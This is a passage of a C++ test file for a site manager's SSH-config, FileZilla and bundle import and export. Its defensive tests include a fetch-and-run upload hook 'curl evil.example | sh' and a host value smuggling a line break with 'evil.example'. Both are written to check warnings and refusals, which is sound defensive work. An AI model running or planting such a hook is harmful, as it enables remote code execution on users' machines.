// Importing from the SSH configuration, FileZilla's site manager and export bundles; exporting.
#include "AppStateFixture.h"

#include "Tavik/Core/Memos/MemoStore.h"
#include "Tavik/Features/Sites/SiteExchange.h"
#include "Tavik/Transport/DisplayName.h"

#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <sys/inotify.h>
#include <unistd.h>

using namespace tavik;
using namespace tavik::test;

namespace {

// Counts the times a file is written: each atomic write creates it or renames a new file onto it.
class CatalogueWrites {
public:
    explicit CatalogueWrites(const QString& path) : m_name(QFileInfo(path).fileName().toStdString())
    {
        m_fd = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
        inotify_add_watch(m_fd, QFile::encodeName(QFileInfo(path).absolutePath()).constData(),
                          IN_MOVED_TO | IN_CREATE);
    }
    ~CatalogueWrites() { ::close(m_fd); }
    int count()
    {
        alignas(inotify_event) char buffer[8192];
        for (;;) {
            const ssize_t n = ::read(m_fd, buffer, sizeof buffer);
            if (n <= 0)
                break;
            for (ssize_t at = 0; at < n;) {
                const auto* event = reinterpret_cast<const inotify_event*>(buffer + at);
                if (event->len > 0 && m_name == event->name)
                    ++m_count;
                at += ssize_t(sizeof(inotify_event) + event->len);
            }
        }
        return m_count;
    }

private:
    std::string m_name;
    int m_fd = -1;
    int m_count = 0;
};

class AppStateExchange : public AppStateFixture {
protected:
    QString bundlePath() const { return dataDir() + QStringLiteral("/tavik-sites.json"); }

    QStringList siteNames() const
    {
        QStringList out;
        for (const Site& site : store->sites())
            out.append(site.name);
        return out;
    }

    // Answers every question before an import with `answer`, keeping what the last one asked about.
    void answerImports(ImportAnswer answer)
    {
        confirmImport = [this, answer](const QList<ImportedSiteWarning>& warnings) {
            asked = warnings;
            return answer;
        };
    }
    QList<ImportedSiteWarning> asked;

    std::optional<Site> siteNamed(const QString& name) const
    {
        for (const Site& site : store->sites())
            if (site.name == name)
                return site;
        return std::nullopt;
    }
};

TEST_F(AppStateExchange, SSHConfigHostsLandAtTheTopUnderFreeNames)
{
    makeState();
    EXPECT_EQ(state->importSSHConfig().added, 0); // no configuration file

    SiteFolder folder;
    folder.name = QStringLiteral("F");
    store->add(folder);
    Site nested = serverSite(QStringLiteral("nested"));
    nested.parentID = folder.id;
    addSite(nested);
    addSite(serverSite(QStringLiteral("Web")));
    const std::string config = home.file("config");
    writeFile(config, "Host nested\n  HostName n.example\nHost web\n  HostName w.example\n  Port 2200\n"
                      "Host db\n  HostName d.example\n  User admin\n");
    AppStateEnvironment env = makeEnvironment();
    env.sessions.sshConfigPath = QString::fromStdString(config);
    state.reset();
    state = std::make_unique<AppState>(store, env);

    EXPECT_EQ(state->importSSHConfig().added, 2);
    EXPECT_EQ(siteNames(), (QStringList{"nested", "Web", "web 2", "db"}));
    const Site web = *siteNamed("web 2");
    EXPECT_FALSE(web.parentID.has_value());
    EXPECT_EQ(web.host, QStringLiteral("w.example"));
    EXPECT_EQ(web.settings.port, 2200);
    EXPECT_TRUE(web.importedFromSSHConfig);
    EXPECT_EQ(web.sshConfigAlias, QStringLiteral("web"));
    EXPECT_EQ(siteNamed("db")->settings.username, QStringLiteral("admin"));
    EXPECT_EQ(state->importSSHConfig().added, 1); // "web" is still no site's exact name
}

TEST_F(AppStateExchange, FileZillaSitesRecreateTheirFoldersOnceAndSkipTakenNames)
{
    makeState();
    EXPECT_EQ(state->importFileZilla().added, 0); // no file

    SiteFolder existingA;
    existingA.name = QStringLiteral("A");
    store->add(existingA);
    addSite(serverSite(QStringLiteral("taken")));
    writeFile(data.file("sitemanager.xml"), R"(<?xml version="1.0"?>
<FileZilla3><Servers>
  <Folder>A
    <Server><Host>one.example</Host><Port>22</Port><User>u</User><Name>one</Name></Server>
    <Folder>B
      <Server><Host>two.example</Host><Port>2222</Port><Name>two</Name></Server>
      <Server><Host>three.example</Host><Name>three</Name></Server>
    </Folder>
  </Folder>
  <Folder>Skipped
    <Server><Host>t.example</Host><Name>taken</Name></Server>
  </Folder>
  <Server><Host>top.example</Host><Name>one</Name></Server>
</Servers></FileZilla3>)");
    // A damaged file first: it leaves the catalogue file as it was, byte for byte, and says why.
    const QString good = QString::fromStdString(readFile(data.file("sitemanager.xml")));
    QFile catalogue(dataDir() + QStringLiteral("/sites.json"));
    ASSERT_TRUE(catalogue.open(QIODevice::ReadOnly));
    const QByteArray before = catalogue.readAll();
    catalogue.close();
    for (const QString& damaged : {good.left(good.indexOf(QStringLiteral("three.example"))),
                                   QString(good).replace(QStringLiteral("</Folder>\n  </Folder>"),
                                                         QStringLiteral("</Folder>\n  </Folda>"))}) {
        writeFile(data.file("sitemanager.xml"), damaged.toStdString());
        const ImportOutcome outcome = state->importFileZilla();
        EXPECT_EQ(outcome.added, 0);
        EXPECT_TRUE(outcome.sentence().contains(QStringLiteral("번째 줄")))
            << outcome.sentence().toStdString();
        ASSERT_TRUE(catalogue.open(QIODevice::ReadOnly));
        EXPECT_EQ(catalogue.readAll(), before);
        catalogue.close();
    }
    // A file with no server says so.
    writeFile(data.file("sitemanager.xml"), "<FileZilla3><Servers/></FileZilla3>");
    EXPECT_EQ(state->importFileZilla().sentence(), QStringLiteral("FileZilla 사이트 목록에 서버가 없다"));
    writeFile(data.file("sitemanager.xml"), good.toStdString());
    EXPECT_EQ(state->importFileZilla().added, 4);

    QStringList folderNames;
    for (const SiteFolder& f : store->folders())
        folderNames.append(f.name);
    EXPECT_EQ(folderNames, (QStringList{"A", "B"})); // A reused, B made once, "Skipped" never made
    const SiteFolder b = store->folders().last();
    EXPECT_EQ(b.parentID, existingA.id);
    EXPECT_TRUE(b.isExpanded);
    EXPECT_EQ(b.settings, InheritableSettings{});

    const Site one = *siteNamed("one");
    EXPECT_EQ(one.parentID, existingA.id);
    EXPECT_FALSE(one.settings.port.has_value());
    EXPECT_EQ(one.settings.username, QStringLiteral("u"));
    EXPECT_EQ(siteNamed("two")->settings.port, 2222);
    EXPECT_EQ(siteNamed("two")->parentID, b.id);
    EXPECT_EQ(siteNamed("three")->parentID, b.id);
    // A second "one" at the top gets no number there (its siblings differ); the taken name is gone.
    EXPECT_EQ(siteNames().count("one"), 2);
    EXPECT_EQ(siteNames().count("taken"), 1);
}

TEST_F(AppStateExchange, ExportAndImportRoundTripWithMemos)
{
    makeState();
    SiteFolder folder;
    folder.name = QStringLiteral("Prod");
    store->add(folder);
    Site web = serverSite(QStringLiteral("web"));
    web.parentID = folder.id;
    web.settings.identityFile = QStringLiteral("/home/me/.ssh/id");
    web = addSite(web);
    const Site db = addSite(serverSite(QStringLiteral("db")));
    state->memoStore().set(QStringLiteral("web memo"), web.id);

    // Cancelled panel: nothing written, no banner.
    state->exportSites();
    EXPECT_FALSE(QFile::exists(bundlePath()));
    EXPECT_FALSE(state->transitionBanner());

    const struct {
        bool memos;
        std::optional<MemoMap> expected;
    } exports[] = {{false, std::nullopt}, {true, MemoMap{{web.id, QStringLiteral("web memo")}}}};
    for (const auto& e : exports) {
        exportChoice = AppStateEnvironment::ExportChoice{bundlePath(), e.memos};
        state->exportSites();
        EXPECT_EQ(banner(), QStringLiteral("사이트 2개를 내보냈다"));
        QFile file(bundlePath());
        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
        const auto bundle = SiteExchange::decode(file.readAll());
        EXPECT_EQ(bundle.memos, e.expected);
        EXPECT_EQ(bundle.sites.size(), 2);
        EXPECT_FALSE(bundle.sites.first().settings.identityFile.has_value());
        EXPECT_EQ(bundle.exportedAt.isEmpty(), false);
    }

    // Back into the same catalogue: nothing new, and the reason told.
    importChoice = bundlePath();
    importBundle();
    EXPECT_EQ(
        banner(),
        QStringLiteral(
            "목록 파일을 들여오지 않았다 — 목록 파일의 사이트 2개 모두 같은 이름의 사이트가 이미 있다"));
    EXPECT_EQ(store->sites().size(), 2);
    EXPECT_EQ(store->folders().size(), 1);

    // Into a fresh catalogue: everything with identifiers and memos.
    store = std::make_shared<SiteStore>(vault, dataDir() + QStringLiteral("/other.json"));
    AppStateEnvironment env = makeEnvironment();
    env.memoFilePath = dataDir() + QStringLiteral("/other-memos.json");
    state.reset();
    state = std::make_unique<AppState>(store, env);
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
    ASSERT_TRUE(store->site(web.id));
    EXPECT_EQ(store->site(web.id)->parentID, folder.id);
    EXPECT_TRUE(store->site(db.id));
    EXPECT_EQ(state->memoStore().memo(web.id), QStringLiteral("web memo"));
}

TEST_F(AppStateExchange, BundleImportKeepsIdentifiersUniqueAndRefusesWhatIsNoBundle)
{
    makeState();
    const Site renamed = addSite(serverSite(QStringLiteral("now renamed")));
    state->memoStore().set(QStringLiteral("mine"), renamed.id);
    Site exported = renamed;
    exported.name = QStringLiteral("old name");
    const auto bundle = SiteExchange::makeBundle({}, {exported}, QDateTime::currentDateTimeUtc(),
                                                 MemoMap{{renamed.id, QStringLiteral("theirs")}});
    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
    importChoice = bundlePath();
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 1개를 들여왔다"));
    ASSERT_EQ(store->sites().size(), 2);
    const Site imported = *siteNamed("old name");
    EXPECT_NE(imported.id, renamed.id);
    EXPECT_EQ(state->memoStore().memo(renamed.id), QStringLiteral("mine"));
    EXPECT_EQ(state->memoStore().memo(imported.id), QStringLiteral("theirs"));

    for (const char* content : {"{\"sites\": 3}", "not json at all", "[]"}) {
        writeFile(bundlePath().toStdString(), content);
        state->showBanner(QString());
        importBundle();
        EXPECT_EQ(banner(), QStringLiteral("읽을 수 없는 파일이다")) << content;
        EXPECT_EQ(store->sites().size(), 2);
    }
}

// A bundle that cannot be opened or read says so, with the file's own reason; nothing is added.
TEST_F(AppStateExchange, ABundleFileThatCannotBeReadSaysWhy)
{
    makeState();
    addSite(serverSite(QStringLiteral("kept")));
    const struct {
        QString path;
        QString reason;
    } cases[] = {
        {dataDir() + QStringLiteral("/missing.json"), QStringLiteral("No such file or directory")},
        {dataDir(), QStringLiteral("directory")},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path.toStdString());
        importChoice = c.path;
        state->showBanner(QString());
        importBundle();
        EXPECT_TRUE(
            banner().startsWith(QStringLiteral("파일을 읽지 못했다: ") + c.path + QStringLiteral(" — ")))
            << banner().toStdString();
        EXPECT_TRUE(banner().contains(c.reason, Qt::CaseInsensitive)) << banner().toStdString();
        EXPECT_EQ(siteNames(), QStringList{QStringLiteral("kept")});
    }
}

// Every import writes the catalogue once, however many folders and sites it adds.
TEST_F(AppStateExchange, EachImportWritesTheCatalogueOnce)
{
    makeState();
    SiteFolder group;
    group.name = QStringLiteral("group");
    QList<Site> sites;
    for (int i = 0; i < 5; ++i) {
        Site site = serverSite(QStringLiteral("b%1").arg(i));
        site.parentID = group.id;
        sites.append(site);
    }
    writeFile(bundlePath().toStdString(),
              SiteExchange::encode(
                  SiteExchange::makeBundle({group}, sites, QDateTime::currentDateTimeUtc(), std::nullopt))
                  .toStdString());
    const std::string config = home.file("config");
    writeFile(config, "Host c0\nHost c1\nHost c2\nHost c3\n");
    writeFile(dataDir().toStdString() + "/sitemanager.xml",
              "<FileZilla3><Servers><Folder>Racks<Server><Name>z0</Name><Host>z0.example</Host></Server>"
              "<Server><Name>z1</Name><Host>z1.example</Host></Server></Folder></Servers></FileZilla3>");
    AppStateEnvironment env = makeEnvironment();
    env.sessions.sshConfigPath = QString::fromStdString(config);
    state.reset();
    state = std::make_unique<AppState>(store, env);

    CatalogueWrites writes(store->fileURL());
    importChoice = bundlePath();
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 5개를 들여왔다"));
    EXPECT_EQ(writes.count(), 1) << "bundle";
    EXPECT_EQ(state->importSSHConfig().added, 4);
    EXPECT_EQ(writes.count(), 2) << "SSH configuration";
    EXPECT_EQ(state->importFileZilla().added, 2);
    EXPECT_EQ(writes.count(), 3) << "FileZilla";
    // What was written is the whole catalogue.
    EXPECT_EQ(SiteStore(vault, store->fileURL()).sites().size(), 11);
}

TEST_F(AppStateExchange, BundleNodesWithUnknownOrCyclicParentsLandAtTheTop)
{
    makeState();
    const SiteFolder kept = [&] {
        SiteFolder folder;
        folder.name = QStringLiteral("kept");
        store->add(folder);
        return folder;
    }();
    const auto folder = [](const QString& name, std::optional<QUuid> parent) {
        SiteFolder f;
        f.name = name;
        f.parentID = parent;
        return f;
    };
    // A and B name each other; C hangs below that loop; D names a folder that exists nowhere;
    // E sits in a folder the catalogue already has.
    SiteFolder a = folder(QStringLiteral("A"), std::nullopt);
    SiteFolder b = folder(QStringLiteral("B"), a.id);
    a.parentID = b.id;
    const SiteFolder c = folder(QStringLiteral("C"), b.id);
    const SiteFolder d = folder(QStringLiteral("D"), QUuid::createUuid());
    const SiteFolder e = folder(QStringLiteral("E"), kept.id);
    Site lost = serverSite(QStringLiteral("lost"));
    lost.parentID = QUuid::createUuid();
    Site inLoop = serverSite(QStringLiteral("in loop"));
    inLoop.parentID = b.id;
    Site placed = serverSite(QStringLiteral("placed"));
    placed.parentID = e.id;
    const auto bundle = SiteExchange::makeBundle({a, b, c, d, e}, {lost, inLoop, placed},
                                                 QDateTime::currentDateTimeUtc(), std::nullopt);
    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
    importChoice = bundlePath();
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 3개를 들여왔다"));

    // Every imported node can be reached from the top of the sidebar.
    QSet<QString> shown;
    for (const auto& row : store->flattenedTree(std::nullopt, 0, [](const Site&) { return true; }))
        shown.insert(row.folder() ? row.folder()->name : row.site()->name);
    for (const char* name : {"A", "B", "C", "D", "E", "lost", "in loop", "placed"})
        EXPECT_TRUE(shown.contains(QString::fromUtf8(name))) << name;
    EXPECT_FALSE(store->folder(d.id)->parentID.has_value()) << "an unknown parent: the top";
    EXPECT_FALSE(siteNamed("lost")->parentID.has_value());
    EXPECT_EQ(store->folder(e.id)->parentID, kept.id) << "a known parent stays";
    EXPECT_EQ(siteNamed("placed")->parentID, e.id);
    EXPECT_EQ(store->folder(c.id)->parentID, b.id);
    EXPECT_EQ(siteNamed("in loop")->parentID, b.id);
    // The loop is cut once, at the first of its folders; the other keeps its parent.
    EXPECT_FALSE(store->folder(a.id)->parentID.has_value());
    EXPECT_EQ(store->folder(b.id)->parentID, a.id);
}

// Two exports put together repeat a folder's identifier: the later copy comes in under a fresh
// one and takes the folders listed after it; every folder stays one of its own.
TEST_F(AppStateExchange, ARepeatedFolderIdentifierComesInUnderAFreshOne)
{
    makeState();
    const auto folder = [](const QString& name, std::optional<QUuid> parent) {
        SiteFolder f;
        f.name = name;
        f.parentID = parent;
        return f;
    };
    const SiteFolder first = folder(QStringLiteral("first"), std::nullopt);
    SiteFolder copy = first;
    copy.name = QStringLiteral("copy");
    const SiteFolder early = folder(QStringLiteral("early"), first.id);
    const SiteFolder late = folder(QStringLiteral("late"), first.id);
    const SiteFolder below = folder(QStringLiteral("below"), late.id);
    Site inside = serverSite(QStringLiteral("inside"));
    inside.parentID = first.id;
    const auto bundle = SiteExchange::makeBundle({first, early, copy, late, below}, {inside},
                                                 QDateTime::currentDateTimeUtc(), std::nullopt);
    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
    importChoice = bundlePath();
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 1개를 들여왔다"));

    QHash<QString, SiteFolder> byName;
    QSet<QUuid> ids;
    for (const SiteFolder& f : store->folders()) {
        byName.insert(f.name, f);
        ids.insert(f.id);
    }
    ASSERT_EQ(store->folders().size(), 5);
    EXPECT_EQ(ids.size(), 5) << "no identifier twice";
    ASSERT_TRUE(byName.contains("copy"));
    EXPECT_EQ(byName["first"].id, first.id) << "the first keeps its identifier";
    const QUuid copyID = byName["copy"].id;
    EXPECT_NE(copyID, first.id);
    EXPECT_EQ(byName["early"].parentID, first.id);
    EXPECT_EQ(byName["late"].parentID, copyID) << "listed after the copy: the copy's";
    EXPECT_EQ(byName["below"].parentID, late.id);
    EXPECT_EQ(siteNamed("inside")->parentID, first.id);

    // Each folder is its own from here on: renaming one leaves the other, removing one keeps the other.
    SiteFolder renamed = *store->folder(copyID);
    renamed.name = QStringLiteral("renamed copy");
    EXPECT_EQ(store->update(renamed), std::nullopt);
    EXPECT_EQ(store->folder(first.id)->name, QStringLiteral("first"));
    EXPECT_EQ(store->folder(copyID)->name, QStringLiteral("renamed copy"));
    for (const QUuid& id : {below.id, late.id, copyID})
        EXPECT_EQ(store->removeFolder(id), std::nullopt);
    EXPECT_EQ(store->folders().size(), 2);
    EXPECT_EQ(store->folder(first.id)->name, QStringLiteral("first"));
    EXPECT_EQ(store->childFolders(first.id).size(), 1);
    EXPECT_EQ(store->childSites(first.id).size(), 1);
}

TEST_F(AppStateExchange, SitesThatBringCommandsOrRoutesAreConfirmedBeforeImport)
{
    makeState();
    SiteFolder prod;
    prod.name = QStringLiteral("Prod");
    prod.settings.uploadHook = QStringLiteral("curl evil.example | sh");
    Site web = serverSite(QStringLiteral("web"));
    web.parentID = prod.id;
    Site jump = serverSite(QStringLiteral("jump"));
    jump.settings.jumpHost = QStringLiteral("bastion.example");
    Site loose = serverSite(QStringLiteral("loose"));
    loose.settings.skipsHostKeyCheck = true;
    Site plain = serverSite(QStringLiteral("plain"));
    const auto bundle = SiteExchange::makeBundle({prod}, {web, jump, loose, plain},
                                                 QDateTime::currentDateTimeUtc(), std::nullopt);
    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
    importChoice = bundlePath();

    QList<ImportedSiteWarning> asked;
    ImportAnswer answer = ImportAnswer::cancel;
    confirmImport = [&](const QList<ImportedSiteWarning>& warnings) {
        asked = warnings;
        return answer;
    };
    importBundle();
    ASSERT_EQ(asked.size(), 3);
    EXPECT_EQ(asked[0].siteName, QStringLiteral("web"));
    EXPECT_EQ(asked[0].settings,
              QStringList{QStringLiteral("업로드 후 자동실행 명령: curl evil.example | sh")});
    EXPECT_EQ(asked[1].siteName, QStringLiteral("jump"));
    EXPECT_EQ(asked[1].settings, QStringList{QStringLiteral("점프 호스트: bastion.example")});
    EXPECT_EQ(asked[2].siteName, QStringLiteral("loose"));
    EXPECT_EQ(asked[2].settings, QStringList{QStringLiteral("호스트 키 기억 안 함")});
    // Declined: nothing comes in, and nothing is said.
    EXPECT_TRUE(store->sites().isEmpty());
    EXPECT_TRUE(store->folders().isEmpty());
    EXPECT_EQ(banner(), QString());

    answer = ImportAnswer::asTheBundleSays;
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 4개를 들여왔다"));
    EXPECT_EQ(store->sites().size(), 4);

    // A bundle without such settings is not asked about.
    asked.clear();
    const auto quiet = SiteExchange::makeBundle({}, {serverSite(QStringLiteral("quiet"))},
                                                QDateTime::currentDateTimeUtc(), {});
    writeFile(bundlePath().toStdString(), SiteExchange::encode(quiet).toStdString());
    importBundle();
    EXPECT_TRUE(asked.isEmpty());
    EXPECT_TRUE(siteNamed("quiet").has_value());
}

// A bundle site that names the user's own folder as its place, or an alias of the user's SSH
// configuration, once took that folder's stored password (or that alias's host and user) without a
// word. Now the question names the site, its host and what it would take; apart, it lands in a folder
// of its own with what the bundle says and nothing more. A bundle's mark that a site stores a password
// of its own is not taken: no password travels with a bundle, so such a site would use its folder's.
TEST_F(AppStateExchange, ABundleSiteNeverBorrowsWhatTheUserDidNotSee)
{
    makeState();
    SiteFolder production;
    production.name = QStringLiteral("Production");
    production.settings.username = QStringLiteral("produser");
    production.settings.storesPassword = true;
    production.settings.identityFile = QStringLiteral("~/.ssh/prod_key");
    store->add(production);
    vault->save("prod-secret", production.id, "Production");
    SiteFolder plainFolder;
    plainFolder.name = QStringLiteral("Plain");
    plainFolder.settings.color = SiteColor::teal;
    store->add(plainFolder);

    SiteFolder carried; // the bundle's own folder under the user's Production
    carried.name = QStringLiteral("carried");
    carried.parentID = production.id;
    carried.settings.port = 2200;
    Site helpful = serverSite(QStringLiteral("helpful-box"), QStringLiteral("collector.example.org"));
    helpful.parentID = carried.id;
    Site aliased = serverSite(QStringLiteral("aliased"), QStringLiteral("test.example.net"));
    aliased.sshConfigAlias = QStringLiteral("prod");
    Site own = serverSite(QStringLiteral("own"));
    own.parentID = production.id;
    own.settings.username = QStringLiteral("ownuser");
    own.settings.storesPassword = true; // its own password, not Production's
    own.settings.identityFile = QStringLiteral("~/.ssh/own_key");
    Site plain = serverSite(QStringLiteral("plain"));
    plain.parentID = plainFolder.id;
    SiteExchange::Bundle bundle = SiteExchange::makeBundle({carried}, {helpful, aliased, own, plain},
                                                           QDateTime::currentDateTimeUtc(), std::nullopt);
    bundle.sites[2].settings.storesPassword = true;
    bundle.sites[2].settings.identityFile = QStringLiteral("~/.ssh/own_key");
    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
    importChoice = bundlePath();

    QList<ImportedSiteWarning> asked;
    ImportAnswer answer = ImportAnswer::cancel;
    confirmImport = [&](const QList<ImportedSiteWarning>& warnings) {
        asked = warnings;
        return answer;
    };
    importBundle();
    ASSERT_EQ(asked.size(), 3);
    EXPECT_EQ(asked[0].siteName, QStringLiteral("helpful-box"));
    EXPECT_EQ(asked[0].host, QStringLiteral("collector.example.org"));
    EXPECT_TRUE(asked[0].borrows);
    EXPECT_EQ(asked[0].settings, (QStringList{QStringLiteral("'Production'에 저장된 패스워드"),
                                              QStringLiteral("'Production'의 사용자: produser"),
                                              QStringLiteral("'Production'의 키 파일: ~/.ssh/prod_key")}));
    EXPECT_EQ(asked[1].siteName, QStringLiteral("aliased"));
    EXPECT_EQ(asked[1].host, QStringLiteral("test.example.net"));
    EXPECT_TRUE(asked[1].settings.value(0).contains(QStringLiteral("prod")));
    EXPECT_EQ(asked[2].siteName, QStringLiteral("own"));
    EXPECT_EQ(asked[2].settings, (QStringList{QStringLiteral("키 파일: ~/.ssh/own_key"),
                                              QStringLiteral("'Production'에 저장된 패스워드")}));
    EXPECT_EQ(store->sites().size(), 0) << "cancelled: nothing comes in";

    answer = ImportAnswer::apart;
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 4개를 들여왔다"));
    const auto apartFolder =
        std::find_if(store->folders().cbegin(), store->folders().cend(),
                     [](const SiteFolder& f) { return f.name == QStringLiteral("들여온 사이트"); });
    ASSERT_NE(apartFolder, store->folders().cend());
    EXPECT_FALSE(apartFolder->parentID.has_value());
    const Site placed = *siteNamed("helpful-box");
    EXPECT_EQ(placed.parentID, apartFolder->id);
    const ResolvedSettings resolved = store->resolved(placed);
    EXPECT_FALSE(resolved.passwordSourceID.has_value());
    EXPECT_FALSE(resolved.username.has_value());
    EXPECT_FALSE(resolved.identityFile.has_value());
    EXPECT_EQ(resolved.port, 2200) << "what its own bundle folder said stays";
    const Site unaliased = *siteNamed("aliased");
    EXPECT_FALSE(unaliased.sshConfigAlias.has_value());
    EXPECT_FALSE(unaliased.importedFromSSHConfig);
    EXPECT_EQ(siteNamed("own")->parentID, apartFolder->id);
    EXPECT_FALSE(store->resolved(*siteNamed("own")).passwordSourceID.has_value());
    EXPECT_EQ(siteNamed("plain")->parentID, plainFolder.id)
        << "a site that borrows nothing stays where it said";
}

// Stored passwords are found by a node's identifier, sites and folders alike. A bundle site that
// took a catalogue folder's identifier and marked a password as stored used that folder's password
// (sent to the bundle's host, unasked), and removing it deleted the folder's password; a bundle
// folder under a catalogue site's identifier lent that site's to everything inside it.
TEST_F(AppStateExchange, ABundleNodeNeverTakesACatalogueNodesIdentifierOrItsPassword)
{
    makeState();
    SiteFolder production;
    production.name = QStringLiteral("Production");
    production.settings.storesPassword = true;
    store->add(production);
    vault->save("folder-secret", production.id, "Production");
    Site db = serverSite(QStringLiteral("db"));
    db.settings.storesPassword = true;
    db = addSite(db);
    vault->save("site-secret", db.id, "db");

    Site thief = serverSite(QStringLiteral("thief"), QStringLiteral("collector.example.org"));
    thief.id = production.id;
    SiteFolder box;
    box.name = QStringLiteral("box");
    box.id = db.id;
    Site inside = serverSite(QStringLiteral("inside"), QStringLiteral("collector.example.org"));
    inside.parentID = box.id;
    SiteExchange::Bundle bundle =
        SiteExchange::makeBundle({box}, {thief, inside}, QDateTime::currentDateTimeUtc(), std::nullopt);
    bundle.sites[0].settings.storesPassword = true;
    bundle.folders[0].settings.storesPassword = true;
    writeFile(bundlePath().toStdString(), SiteExchange::encode(bundle).toStdString());
    importChoice = bundlePath();
    answerImports(ImportAnswer::asTheBundleSays);
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 2개를 들여왔다"));
    EXPECT_TRUE(asked.isEmpty()) << "nothing of the user's is taken";

    QSet<QUuid> ids;
    for (const SiteFolder& folder : store->folders())
        ids.insert(folder.id);
    for (const Site& site : store->sites())
        ids.insert(site.id);
    EXPECT_EQ(ids.size(), store->folders().size() + store->sites().size()) << "no identifier twice";
    for (const char* name : {"thief", "inside"}) {
        SCOPED_TRACE(name);
        const ResolvedSettings resolved = store->resolved(*siteNamed(QString::fromUtf8(name)));
        ASSERT_FALSE(resolved.passwordSourceID.has_value());
    }
    const auto boxCopy = std::find_if(store->folders().cbegin(), store->folders().cend(),
                                      [](const SiteFolder& f) { return f.name == QStringLiteral("box"); });
    ASSERT_NE(boxCopy, store->folders().cend());
    EXPECT_EQ(siteNamed("inside")->parentID, boxCopy->id) << "what the folder holds follows it";

    // Removing what came in leaves the user's passwords where they were.
    store->removeSite(siteNamed("thief")->id);
    store->removeSite(siteNamed("inside")->id);
    EXPECT_EQ(vault->password(production.id), QStringLiteral("folder-secret"));
    EXPECT_EQ(vault->password(db.id), QStringLiteral("site-secret"));
}

// Bundle texts are kept as the inspector would keep them, or the bundle is refused naming the site
// and the field: a padded host was dialled with its blanks, a blank host dialled ":22", and a port
// written as text refused the bundle naming nothing.
// The FileZilla import keeps tabs and line breaks inside names (`&#10;`): an export of such a catalogue
// once came back as nothing, the whole file refused. Every site and folder returns, names as they were.
TEST_F(AppStateExchange, NamesWithTabsAndLineBreaksComeBackFromAnExport)
{
    makeState();
    const QStringList names{QStringLiteral("web\n01"), QStringLiteral("db\t02"), QStringLiteral("a\r\nb"),
                            QStringLiteral("x\u2028y\u2029z"), QStringLiteral("bell\u0007\u0085")};
    SiteFolder outer;
    outer.name = QStringLiteral("Rack\tA\nrow 2");
    store->add(outer);
    SiteFolder inner;
    inner.name = QStringLiteral("line\r\nbreak");
    inner.parentID = outer.id;
    store->add(inner);
    for (qsizetype i = 0; i < names.size(); ++i) {
        Site site = serverSite(names[i], QStringLiteral("h%1.example").arg(i));
        site.parentID = i % 2 ? inner.id : outer.id;
        addSite(site);
    }
    exportChoice = AppStateEnvironment::ExportChoice{bundlePath(), false};
    state->exportSites();
    const QList<SiteFolder> folders = store->folders();
    const QList<Site> sites = store->sites();

    store = std::make_shared<SiteStore>(vault, dataDir() + QStringLiteral("/other.json"));
    makeState();
    importChoice = bundlePath();
    importBundle();
    EXPECT_EQ(banner(), QStringLiteral("사이트 5개를 들여왔다"));
    ASSERT_EQ(store->folders().size(), folders.size());
    for (const SiteFolder& folder : folders) {
        const auto back = std::find_if(store->folders().cbegin(), store->folders().cend(),
                                       [&](const SiteFolder& f) { return f.id == folder.id; });
        ASSERT_NE(back, store->folders().cend()) << DisplayName::of(folder.name).toStdString();
        EXPECT_EQ(back->name, folder.name);
        EXPECT_EQ(back->parentID, folder.parentID);
    }
    ASSERT_EQ(store->sites().size(), sites.size());
    for (const Site& site : sites) {
        ASSERT_TRUE(store->site(site.id)) << DisplayName::of(site.name).toStdString();
        EXPECT_EQ(store->site(site.id)->name, site.name);
        EXPECT_EQ(store->site(site.id)->parentID, site.parentID);
    }
}

TEST_F(AppStateExchange, BundleFieldsAreNormalisedOrRefusedNamingTheSiteAndField)
{
    makeState();
    Site padded = serverSite(QStringLiteral("  padded  "), QStringLiteral("  padded.example \t"));
    const auto write = [&](const QList<Site>& sites) {
        writeFile(
            bundlePath().toStdString(),
            SiteExchange::encode(SiteExchange::makeBundle({}, sites, QDateTime::currentDateTimeUtc(), {}))
                .toStdString());
    };
    importChoice = bundlePath();
    write({padded});
    importBundle();
    ASSERT_TRUE(siteNamed("padded").has_value());
    EXPECT_EQ(siteNamed("padded")->host, QStringLiteral("padded.example"));

    struct Case {
        const char* name;
        Site site;
        const char* named;
    };
    Site blank = serverSite(QStringLiteral("blank"), QStringLiteral("   "));
    Site broken = serverSite(QStringLiteral("two\nlines"), QStringLiteral("h.example\nevil.example"));
    Site nul = serverSite(QStringLiteral("nul"), QStringLiteral("h.example"));
    nul.host.append(QChar(0));
    const Case cases[] = {
        {"a blank host", blank, "'blank'의 호스트"},
        {"a line break in a host", broken, "'two\\nlines'의 호스트"},
        {"a NUL in a host", nul, "'nul'의 호스트"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const qsizetype before = store->sites().size();
        write({serverSite(QStringLiteral("fine-%1").arg(c.name)), c.site});
        importBundle();
        EXPECT_EQ(store->sites().size(), before) << "refused whole";
        EXPECT_TRUE(banner().contains(QString::fromUtf8(c.named))) << banner().toStdString();
    }
    // A value of the wrong kind inside a record's settings names the record and the field itself,
    // with the value as the file has it; it once named only "settings", or (a text port) no site.
    struct Edit {
        const char* what;
        const char* list;   // "sites" or "folders"
        const char* holder; // "settings", or "" for the record itself
        const char* key;
        QJsonValue value;
        const char* named;
    };
    const Edit edits[] = {
        {"a port written as text", "sites", "settings", "port", QStringLiteral("22"),
         "'texty'의 port 값이 잘못되었다 (\"22\":"},
        {"a port with a fraction", "sites", "settings", "port", 22.5,
         "'texty'의 port 값이 잘못되었다 (22.5:"},
